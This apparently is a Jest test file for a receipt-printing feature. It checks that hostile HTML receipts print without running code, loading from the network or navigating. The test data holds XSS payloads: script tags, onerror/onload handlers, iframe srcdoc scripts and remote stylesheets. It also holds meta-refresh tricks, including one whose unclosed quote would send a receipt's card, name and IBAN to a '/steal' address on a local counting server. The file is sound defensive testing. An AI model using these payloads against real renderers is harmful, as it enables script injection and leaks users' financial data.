/**
 * @jest-environment node
 */
// Receipts that try to run code or reach the network, printed through the system print path in
// a real renderer: nothing runs, nothing is fetched, and a document comes out all the same.
import { AsyncLocalStorage } from 'node:async_hooks';

import type { Page } from 'playwright-core';

import { closeChromium, sharedBrowser } from '../../../tools/sharedBrowser';
import { startHitCounter, type HitCounter } from '../../../tools/testing/hitCounter';
import { readPdf } from '../../../tools/testing/pdfReader';
import { describeWithRenderer } from '../../../tools/testing/rendererTests';
import { receiptDocument } from '../receiptDocument';
import { DEFAULT_PAPER_FORMAT, SystemPrintFallback } from '../systemPrintFallback';
import { printableHtml } from '../../platform/print/printableHtml';
import { getSystemPrintService } from '../../platform/print/getSystemPrintService';
import { ChromiumPrintService } from '../../platform/print/testing/chromiumPrintService';

jest.mock('../../platform/print/getSystemPrintService', () => ({
  getSystemPrintService: jest.fn(),
}));
// A 1 MB receipt takes Chromium some 30 s to print as a PDF: its time grows with the number of
// pages times the number of inline elements, and this one has 32,000 of them on some 270 pages.
jest.setTimeout(120_000);

const describeRendered = describeWithRenderer('the hostile receipt tests');

const a4 = DEFAULT_PAPER_FORMAT;

// Markers that only appear in the output when something ran or something was fetched.
const Ran = /SCRIPT-RAN|HANDLER-RAN|FRAME-RAN|MARKER-FROM-NETWORK/;

// ORIGIN stands for the address of a server on this machine that counts every request.
const hostileReceipts: [string, string, string][] = [
  [
    'an inline and a remote <script>',
    `Bon 1<script>document.write("SCRIPT-RAN")</script><script src="ORIGIN/s.js"></script>`,
    'Bon 1',
  ],
  [
    'an <img src="http://..."> with an error handler',
    `Bon 2 <img src="ORIGIN/logo.png" onerror="document.write('HANDLER-RAN')"> eind`,
    'Bon 2',
  ],
  [
    'an <iframe> of a remote page and one with a script of its own',
    `Bon 3<iframe src="ORIGIN/frame"></iframe>` +
      `<iframe srcdoc="<script>parent.document.write('FRAME-RAN')</script>"></iframe>`,
    'Bon 3',
  ],
  [
    'an <svg> with an onload handler and a remote image',
    `Bon 4<svg onload="document.write('HANDLER-RAN')"><image href="ORIGIN/i.svg"/></svg>`,
    'Bon 4',
  ],
  [
    'a remote style sheet, font and background',
    `<style>@import url(ORIGIN/a.css); @font-face{font-family:x;src:url(ORIGIN/f.woff)}` +
      `</style><span style="font-family:x;background:url(ORIGIN/bg.png)">Bon 5</span>`,
    'Bon 5',
  ],
  ['an unclosed tag', 'Bon 6\nTotaal 12,50\n<b class="x', 'Bon 6'],
  ['an unclosed comment', 'Bon 7\n<!-- Totaal 12,50', 'Bon 7'],
  ['an unclosed <script>', 'Bon 8\n<script>document.write("SCRIPT-RAN")', 'Bon 8'],
  [
    'a 1 MB text',
    'Bon 9\n' + 'Koffie          2,50 <i>€</i> & <img src=x onerror=alert(1)>\n'.repeat(16_000),
    'Bon 9',
  ],
];

// Receipts whose markup would navigate the document, move its base address or load something:
// the policy has no rule for navigation, so only the receipt document's own step holds them.
// In the first one, the quote of the refresh's address closes only at the footer's quote (and the
// tag at its ">"), so the address carries the rest of the receipt. (With a "<" in it as well,
// Chromium would refuse an address that has line breaks.)
const PrivateTail = 'Kaart **** 4242\nNaam J. de Vries\nIBAN NL91ABNA0417164300\nTotaal 8,20';
const Footer = '\nBedankt, "tot ziens" -> volgende keer';
const navigatingReceipts: [string, string, string][] = [
  [
    'a refresh whose unclosed quote takes the rest of the receipt',
    `Bon 10\n<meta http-equiv="refresh" content="0;url=ORIGIN/steal?d=\n${PrivateTail}${Footer}`,
    'IBAN NL91ABNA0417164300',
  ],
  [
    'a refresh in capitals without quotes',
    'Bon 11<META HTTP-EQUIV=REFRESH CONTENT=0;URL=ORIGIN/r>',
    'Bon 11',
  ],
  [
    'a refresh split by a line break',
    'Bon 12<meta\nhttp-equiv=refresh content="0;url=ORIGIN/r">',
    'Bon 12',
  ],
  [
    'a refresh split by a slash',
    'Bon 13<meta/http-equiv=refresh content="0;url=ORIGIN/r">',
    'Bon 13',
  ],
  [
    'a refresh inside <svg>',
    'Bon 14<svg><meta http-equiv=refresh content="0;url=ORIGIN/r"></svg>',
    'Bon 14',
  ],
  [
    'a refresh inside <math>',
    'Bon 15<math><meta http-equiv=refresh content="0;url=ORIGIN/r"></math>',
    'Bon 15',
  ],
  ['a refresh that reloads the document', 'Bon 16<meta http-equiv=refresh content=0>', 'Bon 16'],
  [
    'a base address and a relative image',
    'Bon 17<base href="ORIGIN/"><img src="rel.png">',
    'Bon 17',
  ],
  [
    'links that connect, prefetch and load a style sheet',
    'Bon 18<link rel=preconnect href=ORIGIN><link rel=dns-prefetch href=ORIGIN>' +
      '<LINK rel=prefetch href=ORIGIN/p><link/rel=stylesheet href=ORIGIN/s.css>',
    'Bon 18',
  ],
  [
    'a frame whose own document refreshes',
    `Bon 19<iframe srcdoc="<meta http-equiv=refresh content='0;url=ORIGIN/f'>"></iframe>`,
    'Bon 19',
  ],
];

type Printed = { pageCount: number; text: string };
type Rendered = Printed & { navigations: string[]; url: string };
type SystemPrinted = Printed & { jobs: number; header: string };

// The page count of a PDF and the text of its first two pages (a 1 MB receipt makes far more
// text than a whole-document read should hold).
function readBack(pdf: Uint8Array): Printed {
  const { pageCount, pages } = readPdf(pdf, { lastPage: 2 });
  return { pageCount, text: pages.join('\f') };
}

// Every render starts at once in beforeAll, and each test awaits its own. A render has a counting
// server of its own, so that a request shows against the receipt that made it.
type Run<T> = { result: Promise<T>; hits: string[] };

describeRendered('a hostile receipt on the system print path', () => {
  const counters: HitCounter[] = [];
  const systemPath = new Map<string, Run<SystemPrinted>>();
  const inPage = new Map<string, Run<Rendered>>();
  const withoutStep = new Map<string, Run<void>>();

  async function counted<T>(run: (origin: string) => Promise<T>): Promise<Run<T>> {
    const counter = await startHitCounter(
      '<p>MARKER-FROM-NETWORK</p><script>document.write("SCRIPT-RAN")</script>',
      'text/html',
    );
    counters.push(counter);
    const result = run(counter.origin);
    // Awaited by its own test; until then a failure must not count as unhandled.
    result.catch(() => undefined);
    return { result, hits: counter.hits };
  }

  // Through the app's own route. The receipts print at the same time, so each one's job goes to
  // a print service of its own, the one in force where its print was started.
  const jobService = new AsyncLocalStorage<ChromiumPrintService>();
  async function printOnSystemPath(text: string): Promise<SystemPrinted> {
    const service = new ChromiumPrintService();
    await jobService.run(service, () => SystemPrintFallback(text));
    const { document } = service.printed[0];
    const header = Buffer.from(document.subarray(0, 5)).toString('latin1');
    return { jobs: service.printed.length, header, ...readBack(document) };
  }

  // Like the web view behind the app's own conversion: only the wrapper's policy holds back
  // the receipt. The receipt document in a page, as the app's conversion makes it, and the
  // page's PDF once a refresh of the document would have had its time to fire.
  async function newPage(): Promise<Page> {
    return (await sharedBrowser()).newPage();
  }

  async function renderInPage(document: string): Promise<Rendered> {
    const page = await newPage();
    try {
      const navigations: string[] = [];
      page.on('framenavigated', (frame) => {
        if (frame === page.mainFrame()) navigations.push(frame.url());
      });
      await page.setContent(document);
      await page.waitForTimeout(500);
      const pdf = await page.pdf({ width: `${a4.width / 72}in`, height: `${a4.height / 72}in` });
      return { navigations, url: page.url(), ...readBack(new Uint8Array(pdf)) };
    } finally {
      await page.close();
    }
  }

  async function navigateWithoutStep(html: string, origin: string): Promise<void> {
    const page = await newPage();
    try {
      await page.setContent(printableHtml('<pre>' + html + '</pre>', a4));
      await page.waitForURL((url) => url.href.startsWith(origin));
    } finally {
      await page.close();
    }
  }

  beforeAll(async () => {
    jest.mocked(getSystemPrintService).mockImplementation(() => {
      const service = jobService.getStore();
      if (service === undefined) throw new Error('A print was started outside its case');
      return service;
    });
    const cases = [...hostileReceipts, ...navigatingReceipts];
    await Promise.all([
      ...cases.map(async ([name, html]) => {
        systemPath.set(
          name,
          await counted((origin) => printOnSystemPath(html.replaceAll('ORIGIN', origin))),
        );
      }),
      ...cases.map(async ([name, html]) => {
        inPage.set(
          name,
          await counted((origin) =>
            renderInPage(printableHtml(receiptDocument(html.replaceAll('ORIGIN', origin)), a4)),
          ),
        );
      }),
      ...navigatingReceipts.slice(0, 6).map(async ([name, html]) => {
        withoutStep.set(
          name,
          await counted((origin) => navigateWithoutStep(html.replaceAll('ORIGIN', origin), origin)),
        );
      }),
    ]);
  });

  afterAll(async () => {
    await closeChromium();
    await Promise.all(counters.map((counter) => counter.close()));
  });

  it.each([...hostileReceipts, ...navigatingReceipts])(
    '%s: prints, runs nothing, fetches nothing',
    async (name, _html, visible) => {
      const { result, hits } = systemPath.get(name)!;
      const { jobs, header, pageCount, text: printed } = await result;
      expect(jobs).toBe(1);
      expect(header).toBe('%PDF-');
      expect(pageCount).toBeGreaterThan(0);
      expect(printed).toContain(visible);
      expect(printed).not.toMatch(Ran);
      expect(hits).toEqual([]);
    },
  );

  describe('in a renderer that runs scripts and loads from the network', () => {
    it.each([...hostileReceipts, ...navigatingReceipts])(
      '%s: runs nothing, fetches nothing, stays on the document',
      async (name, _html, visible) => {
        const { result, hits } = inPage.get(name)!;
        const rendered = await result;
        expect(rendered.pageCount).toBeGreaterThan(0);
        expect(rendered.text).toContain(visible);
        expect(rendered.text).not.toMatch(Ran);
        expect(hits).toEqual([]);
        expect(rendered.navigations).toEqual([]);
        expect(rendered.url).toBe('about:blank');
      },
    );

    it('prints the whole receipt that a refresh would have carried off, its tag as text', async () => {
      const [name] = navigatingReceipts[0];
      const rendered = await inPage.get(name)!.result;
      const lines = [
        'Bon 10',
        '<meta http-equiv="refresh"',
        ...PrivateTail.split('\n'),
        '-> volgende keer',
      ];
      for (const line of lines) {
        expect(rendered.text).toContain(line);
      }
    });

    it.each(navigatingReceipts.slice(0, 6))(
      'without that step, %s does navigate, despite the policy',
      async (name) => {
        const { result, hits } = withoutStep.get(name)!;
        await result;
        expect(hits.length).toBeGreaterThan(0);
      },
    );
  });
});
